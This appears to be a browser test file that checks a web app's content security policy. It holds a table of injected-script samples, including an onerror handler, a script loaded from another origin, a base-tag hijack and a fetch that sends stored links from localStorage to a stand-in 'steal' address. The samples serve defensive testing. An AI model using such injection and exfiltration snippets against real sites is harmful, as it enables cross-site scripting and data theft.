/*
 * Opens the exported web app in a browser and checks its content security policy from two sides.
 * The first block compares the headers the page arrived with against those worked out from
 * firebase.json and the built index.html, then looks for signs that the page's own scripts ran.
 * The second takes a table of snippets, runs each one in a freshly started app and expects a
 * single refusal under the directive named beside it.
 */
import { readFileSync } from 'node:fs';
import path from 'node:path';

import { policyForPage } from '../../tools/web/contentSecurity';
import { firebaseJson, headersFor, readHeaderRules } from '../../tools/web/hosting';
import { distDir, browserSuite, expectTop, newAppPage, waitFor } from './harness';

const suite = browserSuite();

const linkDocument = { qureka1: 'https://one.example/', qureka2: 'https://two.example/', qureka3: 'https://three.example/', status: 1 };

describe("the export under the hosting's headers", () => {
  it("gets firebase.json's headers with the policy made for its page, and every inline script of the page runs", async () => {
    await suite.configure({ kind: 'db', document: linkDocument });
    const context = await suite.newContext();
    const { page, errors } = await newAppPage(context);
    // goto can resolve to null; the empty object then lets the header checks below fail on
    // undefined instead of throwing here.
    const headers = (await page.goto(suite.appUrl))?.headers() ?? {};
    const hosting = headersFor(readHeaderRules(firebaseJson), '/');
    const html = readFileSync(path.join(distDir, 'index.html'), 'utf8');

    // The expected policy is computed from the hosting's rule for '/' and the built page's text,
    // so the served policy has to belong to exactly this build of index.html.
    expect(headers['content-security-policy']).toBe(policyForPage(hosting['content-security-policy'], html));
    expect(headers['cross-origin-opener-policy']).toBe('same-origin');
    expect(headers['permissions-policy']).toBe(hosting['permissions-policy']);
    // The early GET's script ran (it is hashed, not trusted by 'self'), and the start hands over.
    await waitFor(async () => expect(await page.evaluate('!!window.__linkConfigRequest')).toBe(true));
    await expectTop(page, 'MyHomePage', 1);
    expect(errors).toEqual([]);
  });
});

// What a script injected into the page (a stored link turned into markup, say) would try.
const attacks: [string, string, string][] = [
  [
    'an inline script',
    'script-src-elem',
    `var s = document.createElement('script'); s.textContent = 'window.__pwned = 1'; document.body.appendChild(s);`,
  ],
  [
    'an event handler attribute',
    'script-src-attr',
    `var i = document.createElement('img'); i.setAttribute('onerror', 'window.__pwned = 1'); i.src = '/no-such-picture.png'; document.body.appendChild(i);`,
  ],
  [
    "another origin's script",
    'script-src-elem',
    `var s = document.createElement('script'); s.src = 'http://127.0.0.1:9/pwn.js'; document.body.appendChild(s);`,
  ],
  ['a plug-in object', 'object-src', `var o = document.createElement('object'); o.data = '/favicon.ico'; document.body.appendChild(o);`],
  ['a base that moves every relative address', 'base-uri', `var b = document.createElement('base'); b.href = 'http://127.0.0.1:9/'; document.head.appendChild(b);`],
  ['sending the stored links away', 'connect-src', `fetch('http://127.0.0.1:9/steal?' + encodeURIComponent(localStorage.getItem('Qureka'))).catch(function () {});`],
];

describe('the policy refuses what an injected script tries', () => {
  it.each(attacks)('%s (%s)', async (_name, directive, attack) => {
    await suite.configure({ kind: 'db', document: linkDocument });
    const context = await suite.newContext();
    const { page } = await suite.startApp(context);
    await page.evaluate(attack);
    // A refusal is reported some time after evaluate returns, so an empty list throws and waitFor
    // tries again.
    const refused = await waitFor(() => {
      const reports = suite.takeCspViolations(context);
      if (reports.length === 0) throw new Error('no refusal reported yet');
      return reports;
    });
    // The array holds one matcher, so a second report in the same batch fails the test, as does a
    // refusal under another directive.
    expect(refused).toEqual([expect.stringMatching(new RegExp(`^${directive} refused`))]);
    expect(await page.evaluate('window.__pwned')).toBeUndefined();
  });
});
